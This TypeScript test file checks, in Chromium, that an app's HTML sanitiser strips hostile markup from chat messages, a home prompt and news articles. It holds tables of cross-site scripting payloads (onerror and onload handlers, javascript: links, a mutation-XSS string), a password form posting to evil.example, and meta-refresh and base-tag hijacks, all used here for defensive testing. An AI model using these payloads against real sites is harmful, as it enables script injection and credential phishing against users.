/*
 * Checks that markup coming from the server keeps its permitted formatting and nothing else, first
 * on the sanitiser alone and then in the running app. The first test bundles the sanitiser and
 * runs the SURVIVES table through both profiles in Chromium. The other three put HOSTILE into a
 * demo reply with alter, then examine the chat, the home prompt and a news article with harmless
 * and onTop. Two signals run through them: outside collects requests to other hosts, and
 * window.__pwned stays undefined unless some markup ran a script. A reply must be altered before
 * the page asks for it, so alter comes before the navigation or reload.
 */
import type { Locator, Page, Route } from 'playwright-core'
import { fileURLToPath } from 'node:url'
import { build, type Rolldown } from 'vite'
import { afterAll, describe, expect, it } from 'vitest'
import { db } from '../demo/db.ts'
import { closeBrowser, DOCTOR_TOKEN, launch, openApp, waitForRoute, type AppPage } from './browser'

afterAll(closeBrowser)

const HOME = 'pages/home/index/index'
const CHAT = 'pages/chat/index'
const DETAIL = 'pages/home/news/detail'
const EVIL = 'https://evil.example'

/** The sanitiser as the app ships it, in a blank Chromium page: happy-dom's parser is not a browser's. */
async function sanitiser(): Promise<Page> {
  // Resolved from this module's own location, so the working directory of the test run does not
  // matter.
  const entry = fileURLToPath(new URL('../src/utils/rich-text.ts', import.meta.url))
  // Builds in memory and ignores the project's Vite config. The iife format puts the exports on a
  // global called richText, which code inside page.evaluate can reach without importing a module.
  // A library build returns one output per format, so the array has a single entry.
  const [bundle] = (await build({
    configFile: false,
    logLevel: 'error',
    build: { write: false, lib: { entry, formats: ['iife'], name: 'richText' } },
  })) as Rolldown.RolldownOutput[]
  // The page belongs to the caller, which has to close it.
  const page = await (await launch()).newPage()
  await page.addScriptTag({ content: bundle.output[0].code })
  return page
}

// markup → what the formatting profile keeps, and what the article profile keeps where it differs
const SURVIVES: Array<[markup: string, formatting: string, article?: string]> = [
  ['<b>加粗</b><span style="color:#e53935">红字</span>', '<b>加粗</b><span style="color: rgb(229, 57, 53);">红字</span>'],
  [
    '<p><strong>强</strong><i>斜</i><em>重</em><u>下</u><s>删</s>H<sub>2</sub>O<sup>+</sup><br></p><div><ul><li>项</li></ul><ol><li>序</li></ol><blockquote>引</blockquote></div>',
    '<p><strong>强</strong><i>斜</i><em>重</em><u>下</u><s>删</s>H<sub>2</sub>O<sup>+</sup><br></p><div><ul><li>项</li></ul><ol><li>序</li></ol><blockquote>引</blockquote></div>',
  ],
  ['<font color="red" face="x" size="7">字</font>', '<font color="red">字</font>'],
  [
    '<p style="position:fixed;inset:0;z-index:99999;display:none;visibility:hidden;transform:scale(9);color:red">遮罩</p>',
    '<p style="color: red;">遮罩</p>',
  ],
  [
    '<span style="background:red url(https://evil.example/bg.png);font:italic bold 20px serif;text-decoration:underline;text-align:center">字</span>',
    '<span style="background-color: red; font-weight: bold; font-style: italic; font-size: 20px; text-align: center; text-decoration: underline;">字</span>',
  ],
  ['<span style="background-image:url(https://evil.example/a.png);color:var(--x)">字</span>', '<span>字</span>'],
  ['<b onmouseover="window.__pwned=1" id="a" class="c" data-x="1" aria-hidden="true" title="t">字</b>', '<b>字</b>'],
  ['<h2 onclick="window.__pwned=1" id="top">标题</h2>', '标题', '<h2>标题</h2>'],
  [
    '<table><tr><td colspan="2" style="text-align:right">格</td></tr></table>',
    '格',
    '<table><tbody><tr><td colspan="2" style="text-align: right;">格</td></tr></tbody></table>',
  ],
  [
    '<form action="https://evil.example/steal"><input name="pw" placeholder="密码"><button>登录</button>表单</form><select><option>选</option></select><textarea>文</textarea>后',
    '后',
  ],
  ['前<style>body{display:none}</style><template><b>模</b></template>后', '前后'],
  ['前<script>window.__pwned=1</script><noscript><b>无</b></noscript><math><mi>m</mi></math>后', '前后'],
  ['<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">文', '文'],
  [
    '<svg onload="window.__pwned=1"><text>图</text></svg><iframe src="https://evil.example/f">框</iframe><object data="https://evil.example/o">物</object><embed src="https://evil.example/e">',
    '',
  ],
  ['<a href="https://evil.example/page" target="_top" onclick="window.__pwned=1">外链</a>', '外链', '<a href="https://evil.example/page">外链</a>'],
  [
    '<a href="http://evil.example/">明文</a><a href="javascript:window.__pwned=1">脚本</a><a href="data:text/html,x">数据</a><a href="#/pages/login/index">页面</a>',
    '明文脚本数据页面',
    '<a href="http://evil.example/">明文</a><a>脚本</a><a>数据</a><a>页面</a>',
  ],
  [
    '<img src="https://evil.example/p.png" srcset="https://evil.example/2.png 2x" alt="图" onerror="window.__pwned=1"><img src="http://evil.example/p.png"><img src="data:image/png;base64,AAAA"><img src="x">',
    '',
    '<img src="https://evil.example/p.png" alt="图">',
  ],
  ['<span src="https://evil.example/p.png" href="https://evil.example/">字</span>', '<span>字</span>'],
  ['<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>', ''],
]

// Every kind of hostile markup at once, with plain formatting that must still show.
const HOSTILE = [
  '<b>加粗</b><span style="color:#e53935">红字</span>',
  `<form action="${EVIL}/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>`,
  '<style>body{display:none}</style><style>.chat-footer,.tab-bar,.detail-bar{display:none!important}</style>',
  `<link rel="stylesheet" href="${EVIL}/app.css"><meta http-equiv="refresh" content="0;url=${EVIL}/"><base href="${EVIL}/">`,
  '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">遮罩</div>',
  `<a href="${EVIL}/page">外部链接</a>`,
  '<a href="javascript:window.__pwned=1">脚本链接</a>',
  `<img src="${EVIL}/pixel.png" onerror="window.__pwned=2">`,
  `<svg onload="window.__pwned=3"></svg><iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/object"></object><embed src="${EVIL}/embed">`,
].join('')

/** Replaces part of the demo's reply to `endpoint` with `change`. */
function alter(app: AppPage, endpoint: string, change: (data: any) => void) {
  // The trailing star lets the pattern match a query string too. The request still goes to the
  // demo server, and change edits the parsed data in place; its return value is ignored, so
  // callers can pass a bare assignment.
  return app.page.route(`**/${endpoint}*`, async (route: Route) => {
    const reply = await (await route.fetch()).json()
    change(reply.data)
    await route.fulfill({ contentType: 'application/json', body: JSON.stringify(reply) })
  })
}

/** Every request that leaves the app's own server, answered here so nothing goes out. */
async function outside(app: AppPage): Promise<string[]> {
  // Returned while still empty and filled by the handler as requests come in, so callers compare
  // it at the end of their test.
  const urls: string[] = []
  await app.context.route(/^(?!http:\/\/127\.0\.0\.1)/, (route) => {
    urls.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  return urls
}

/** None of the dropped elements is in `box`, the formatting shows, nothing ran and the page is shown. */
async function harmless(app: AppPage, box: Locator) {
  // Polled because the content arrives after the route is shown; the checks below read once and
  // depend on this one having passed.
  await expect.poll(() => box.locator('b').first().textContent()).toBe('加粗')
  // The hex colour comes back in decimal: e5 is 229, 39 is 57 and 35 is 53.
  expect(await box.locator('span', { hasText: '红字' }).evaluate((el) => getComputedStyle(el).color)).toBe('rgb(229, 57, 53)')
  // Counted inside the box only, since the app's own page has buttons, inputs and styles of its
  // own.
  expect(await box.locator('form, input, button, style, link, meta, base, svg, iframe, object, embed, script').count()).toBe(0)
  expect(await box.textContent()).not.toContain('登录')
  // Any wrapping div contains the same text and comes earlier in document order, so the last match
  // is the innermost one, the injected div itself.
  const cover = box.locator('div', { hasText: '遮罩' }).last()
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
  // drawn inside its box, however it was styled
  const [inner, outer] = [await cover.boundingBox(), await box.boundingBox()]
  expect(inner!.y).toBeGreaterThanOrEqual(outer!.y)
  // Half a pixel of slack allows for fractional layout sizes.
  expect(inner!.y + inner!.height).toBeLessThanOrEqual(outer!.y + outer!.height + 0.5)
  // Three effects that would reach beyond the box: a stylesheet hiding the body, a base element
  // moving the document's base address, and a script setting the marker.
  expect(await app.page.evaluate(() => [getComputedStyle(document.body).display, document.baseURI === location.href, (window as any).__pwned])).toEqual([
    'block',
    true,
    undefined,
  ])
}

/** `control` is visible and not covered; with `edge`, that edge of it touches the window's. */
async function onTop(control: Locator, edge?: 'top' | 'bottom') {
  await control.waitFor()
  // Asks the browser which element is topmost at the control's centre. The control itself or one
  // of its descendants counts as a hit, while anything laid over it does not.
  const { hit, at } = await control.evaluate((el, side) => {
    const r = el.getBoundingClientRect()
    const hit = el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2))
    // The distance from the chosen window edge: a bottom edge at 800 in a window 800 high gives 0.
    // Without an edge it is 0 from the start, so only the hit test decides.
    return { hit, at: side === 'top' ? r.top : side === 'bottom' ? window.innerHeight - r.bottom : 0 }
  }, edge)
  expect({ hit, at: Math.round(at) }).toEqual({ hit: true, at: 0 })
}

describe('server markup in the browser', () => {
  it('keeps only what each profile allows', async () => {
    const page = await sanitiser()
    // The callback runs in the page and cannot see this module's variables, so the table is passed
    // as an argument. Each row yields a pair, formatting first and article second.
    const kept = await page.evaluate(
      (rows) => rows.map(([markup]) => ['formatting', 'article'].map((p) => (window as any).richText.sanitizeHtml(markup, p) as string)),
      SURVIVES,
    )
    // A row without a third entry expects the same result from both profiles. The h2 row has one,
    // so it expects the bare text from the first and the whole heading from the second.
    expect(kept).toEqual(SURVIVES.map(([, formatting, article = formatting]) => [formatting, article]))
    // and what is kept runs nothing once it is in the page
    await page.evaluate((html) => (document.body.innerHTML = html.flat().join('')), kept)
    // Error and load handlers fire some time after insertion, so checking the marker at once would
    // prove nothing.
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    await page.close()
  })

  it('a patient’s and a colleague’s chat text show their formatting only; one’s own markup stays text', async () => {
    const app = await openApp('', { token: DOCTOR_TOKEN })
    const requests = await outside(app)
    await waitForRoute(app, HOME)
    // Takes a relation from the demo's own data, so the chat opened below is one the backend
    // knows.
    const r = db.relations.find((x) => x.studioId === 101 && x.projectId === undefined && x.state === 1)!
    await alter(app, 'getSessionForPatientDoctor', (data) => {
      // Copies of the first and third records with only the content replaced, so the new messages
      // keep each sender's fields and are drawn on that sender's side.
      const [patient, , colleague] = data.records
      data.records.push({ ...patient, content: HOSTILE }, { ...colleague, content: HOSTILE })
    })
    await app.page.evaluate((id) => (window as any).__device.nav.navigateTo(`/pages/chat/index?relationId=${id}&name=x`), r.id)
    await waitForRoute(app, CHAT)
    const bubbles = app.visible('.bubble-row:not(.own) .word')
    await expect.poll(() => bubbles.count()).toBeGreaterThan(2)
    // The altered messages were pushed to the end of the list, so the last bubble on each side is
    // the one to examine.
    for (const side of ['patient', 'staff']) await harmless(app, app.visible(`.bubble-row[data-side="${side}"] .rich-text`).last())
    // Chat uses the formatting profile, which reduces a link to its text; tapping that text must
    // therefore leave the chat on top.
    expect(await app.visible('.rich-text a').count()).toBe(0)
    await app.visible('.bubble-row[data-side="staff"] .rich-text').last().getByText('外部链接').click()
    expect(await app.top()).toBe(CHAT)

    await app.visible('.chat-input').fill('<b>按时复查</b><img src=x onerror="window.__pwned=4">')
    await app.visible('.chat-send').click()
    const own = app.visible('.word.own').last()
    // The typed markup has to read back character for character, and the bubble must hold no child
    // elements, which together show that it was never parsed as HTML.
    await expect.poll(() => own.textContent()).toBe('<b>按时复查</b><img src=x onerror="window.__pwned=4">')
    expect(await own.locator('*').count()).toBe(0)

    // One of the injected stylesheets hides .chat-footer by name, so finding it on screen and
    // uncovered shows the rule never applied.
    await onTop(app.visible('.chat-footer'), 'bottom')
    await onTop(app.visible('.chat-send'))
    expect(requests).toEqual([])
    expect(await app.page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    await app.close()
  })

  it('the home prompt shows its formatting only, under the app’s bars', async () => {
    const app = await openApp('', { token: DOCTOR_TOKEN })
    const requests = await outside(app)
    await alter(app, 'getSystemPrompt', (data) => (data.appPrompt = HOSTILE))
    // The app was already started by openApp, so it is reloaded to make it request the prompt
    // again, this time through the altered route.
    await app.page.reload()
    await waitForRoute(app, HOME)
    const prompt = app.visible('.home-prompt')
    await harmless(app, prompt)
    expect(await prompt.locator('a, img').count()).toBe(0)
    await prompt.getByText('外部链接').click()
    // The link was reduced to text, so the tap must not have pushed a page or left the home tab.
    expect(await app.stack()).toEqual([HOME])
    await onTop(app.visible('.home-bar'), 'top')
    await onTop(app.page.locator('.tab-bar'), 'bottom')
    expect(requests).toEqual([])
    await app.close()
  })

  it('a news article keeps its https picture and link, which opens outside and leaves the page in place', async () => {
    const app = await openApp('', { token: DOCTOR_TOKEN })
    const requests = await outside(app)
    await alter(app, 'getResourceDetail', (data) => (data.resource.content = HOSTILE))
    await app.page.evaluate(() => (window as any).__device.nav.navigateTo('/pages/home/news/detail?id=7001'))
    await waitForRoute(app, DETAIL)
    const content = app.visible('.detail-content')
    await harmless(app, content)
    // The article profile keeps an https picture. Its request is answered with an empty 204, so it
    // fails to load, and an onerror handler left on it would set the marker to 2.
    expect(await content.locator('img').evaluateAll((els) => els.map((el) => el.getAttribute('src')))).toEqual([`${EVIL}/pixel.png`])
    const address = app.page.url()

    // This link keeps its text but loses its address, so tapping it must add nothing to the opened
    // list read below.
    await content.getByText('脚本链接').click()
    await content.getByText('外部链接').click()
    expect(await app.page.evaluate(() => (window as any).__device.state.opened)).toEqual([`${EVIL}/page`])
    expect([app.page.url(), await app.top()]).toEqual([address, DETAIL])
    await onTop(app.visible('.detail-bar'), 'bottom')
    // Compared as sets because neither the order nor a repeated request matters. Both the picture
    // and the opened link count as outside requests.
    expect(new Set(requests)).toEqual(new Set([`${EVIL}/pixel.png`, `${EVIL}/page`]))
    expect(await app.page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    await app.close()
  })
})
